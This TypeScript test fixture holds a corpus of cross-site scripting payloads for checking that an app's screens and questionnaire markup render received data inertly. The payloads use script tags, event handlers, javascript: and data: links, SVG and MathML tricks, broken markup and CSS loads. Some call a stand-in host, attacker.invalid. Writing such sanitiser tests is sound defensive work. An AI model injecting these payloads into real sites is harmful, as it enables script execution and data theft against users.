// A corpus of script-injection payloads, for the texts and the markup that the back-end and the
// content host send. Every payload that ran would set the page-level flag `window.__pwned` (to its
// own number) or send a request to the foreign origin below; a test puts them wherever a screen
// shows something it received and then checks that the flag is still unset and that no request
// left for the foreign origin. Every payload also carries the word "__pwned" in its text, so a
// test can see that the payloads reached the page as text.

/** A reserved name that never resolves: any request to it is a payload at work. */
export const FOREIGN_ORIGIN = 'https://attacker.invalid'

/** The page-level flag that a payload that ran sets. */
export const FLAG = '__pwned'

const f = (n: number): string => `window.${FLAG}=${n}`
const away = (n: number): string => `${FOREIGN_ORIGIN}/${FLAG}/${n}`

/** Texts: names, addresses, descriptions, messages. */
export const hostileTexts: readonly string[] = [
  // script tags, plain and dressed up
  `<script>${f(1)}</script>`,
  `<SCRIPT SRC=${away(2)}></SCRIPT>`,
  `<scr<script>ipt>${f(3)}</scr</script>ipt>`,
  // event-handler attributes
  `<img src=x onerror="${f(4)}">`,
  `<body onload="${f(5)}">`,
  `<details open ontoggle="${f(6)}">x</details>`,
  `<input autofocus onfocus="${f(7)}">`,
  `<video><source onerror="${f(8)}"></video>`,
  `" onmouseover="${f(9)}" x="`,
  `'><img src=x onerror=${f(10)}>`,
  // javascript: and data: links
  `<a href="javascript:${f(11)}">Tap here</a>`,
  `javascript:${f(12)}//`,
  `<a href="data:text/html,<script>parent.${FLAG}=13</script>">Tap</a>`,
  `<iframe src="javascript:parent.${FLAG}=14"></iframe>`,
  `<iframe srcdoc="<script>parent.${FLAG}=15</script>"></iframe>`,
  `<object data="javascript:${f(16)}"></object>`,
  `<embed src="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xNzwvc2NyaXB0Pg==">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${f(18)}">`,
  `<form action="${away(19)}"><button>Pay</button></form>`,
  // SVG and MathML tricks
  `<svg onload="${f(20)}"></svg>`,
  `<svg><script>${f(21)}</script></svg>`,
  `<svg><animate onbegin="${f(22)}" attributeName="x" dur="1s"></animate></svg>`,
  `<svg><a xlink:href="javascript:${f(23)}"><text y="20">Tap</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${f(24)}">`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${f(25)}">Tap</maction></math>`,
  // broken markup
  `<p><b>unclosed <i><img src=x onerror="${f(26)}"`,
  `<noscript><p title="</noscript><img src=x onerror=${f(27)}>">`,
  `<!--<img src="--><img src=x onerror=${f(28)}//">`,
  `<<img src=x onerror=${f(29)}//>`,
  // CSS that loads resources
  `<div style="background:url(${away(30)})">Offer</div>`,
  `<style>@import url(${away(31)});</style>`,
  `<link rel="stylesheet" href="${away(32)}">`,
  `<img src="${away(33)}">`,
  `<base href="${away(34)}/">`,
  // templates: the app compiles no template at run time, so these stay text
  `{{constructor.constructor('${f(35)}')()}}`,
  `\${${f(36)}}`,
]

/** Picture addresses: banner `img`, `product_image`, `image_name`. */
export const hostileUrls: readonly string[] = [
  `javascript:${f(40)}`,
  `${away(41)}.png`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${f(42)}"/>`,
  `" onerror="${f(43)}`,
  `//attacker.invalid/${FLAG}/44.png`,
]

/**
 * Questionnaire markup: hostile parts around real answer controls, so that the controls are
 * built while everything else is refused.
 */
export const hostileMarkup: readonly string[] = [
  `<p>Size of your home</p><script>${f(50)}</script>`,
  `<label><input type="text" name="notes" placeholder="Notes" onfocus="${f(51)}" autofocus style="background:url(${away(52)})"></label>`,
  `<select name="bhk" required onchange="${f(53)}"><option value="">Choose</option><option>2 BHK</option></select>`,
  `<label><input type="radio" name="when" value="Morning" onclick="${f(54)}"> Morning</label>`,
  `<input type="image" src="${away(55)}" name="x"><input type="hidden" name="secret" value="x">`,
  `<input type="submit" formaction="${away(56)}" value="Send">`,
  `<form action="${away(57)}"><input name="inner"></form>`,
  `<a href="javascript:${f(58)}">Read more</a><img src=x onerror="${f(59)}">`,
  `<svg><foreignObject><img src=x onerror="${f(60)}"></foreignObject></svg>`,
  `<div><p><b>unclosed <i><input type="checkbox" name="extras[oven]" value="Oven" onchange="${f(61)}">`,
  `<textarea name="note"></textarea><img src=x onerror="${f(62)}">`,
  `<select name="pick"><option value="a" onmouseover="${f(63)}">A</option></select>`,
]
